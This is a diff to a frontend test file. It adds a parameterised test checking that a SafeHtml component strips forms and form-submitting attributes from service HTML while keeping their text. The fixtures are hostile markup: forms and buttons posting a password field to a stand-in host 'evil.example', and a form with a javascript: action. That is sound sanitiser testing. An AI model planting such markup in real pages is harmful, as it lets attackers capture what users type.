@@ -101,6 +101,62 @@ describe('SafeHtml', () => {
     expect(root.textContent).toBe('规则盖住详情盖住');
   });
 
+  // A form in service HTML would send what the user types in it to any address, and its submit
+  // would replace the app in its frame: no form survives, nor an attribute that makes a button,
+  // a field or an image submit somewhere or join a form of the app's own. Their text stays.
+  const EVIL = 'https://evil.example';
+  it.each([
+    [
+      'a form posting elsewhere',
+      `<form action="${EVIL}/a" method="post" enctype="multipart/form-data" name="f" target="_top">密码<input name="pw" type="password"><button type="submit">提交</button></form>`,
+      '密码提交',
+    ],
+    ['a form in capitals', `<FORM ACTION="${EVIL}/b" METHOD="POST"><BUTTON>提交</BUTTON></FORM>`, '提交'],
+    [
+      'a form sending to a script',
+      '<form action="javascript:window.__ran=1"><button>提交</button></form>',
+      '提交',
+    ],
+    [
+      'a button with its own address',
+      `<form><button formaction="${EVIL}/c" formmethod="post" formenctype="text/plain" formtarget="_top" formnovalidate>提交</button></form>`,
+      '提交',
+    ],
+    [
+      'a button and a field that join a form elsewhere in the document',
+      `<input form="app" name="x" value="1"><button form="app" formaction="${EVIL}/d" type="submit">提交</button>`,
+      '提交',
+    ],
+    [
+      'an image that submits',
+      `<form action="${EVIL}/e">领取<input type="image" src="x.png" alt="提交" formaction="${EVIL}/f"></form>`,
+      '领取',
+    ],
+    [
+      'a form inside other markup and a form inside that',
+      `<div><table><tr><td><form action="${EVIL}/g"><form action="${EVIL}/h"><button>提交</button></form></form></td></tr></table></div>`,
+      '提交',
+    ],
+  ])('keeps no form and nothing that submits one from %s', (_, html, kept) => {
+    const wrapper = mount(SafeHtml, { props: { html }, attachTo: document.body });
+    const submitted = vi.fn((event: Event) => event.preventDefault());
+    document.addEventListener('submit', submitted);
+    try {
+      const root = wrapper.element as HTMLElement;
+      expect(
+        root.querySelector(
+          'form, [action], [method], [enctype], [formaction], [formmethod], [formenctype], [formtarget], [formnovalidate], [form]',
+        ),
+      ).toBeNull();
+      expect(root.textContent).toBe(kept);
+      for (const control of root.querySelectorAll<HTMLElement>('button, input')) control.click();
+      expect(submitted).not.toHaveBeenCalled();
+    } finally {
+      document.removeEventListener('submit', submitted);
+      wrapper.unmount();
+    }
+  });
+
   it('shows nothing for an answer that is not text', () => {
     const wrapper = mount(SafeHtml, { props: { html: null } });
     expect(wrapper.text()).toBe('');
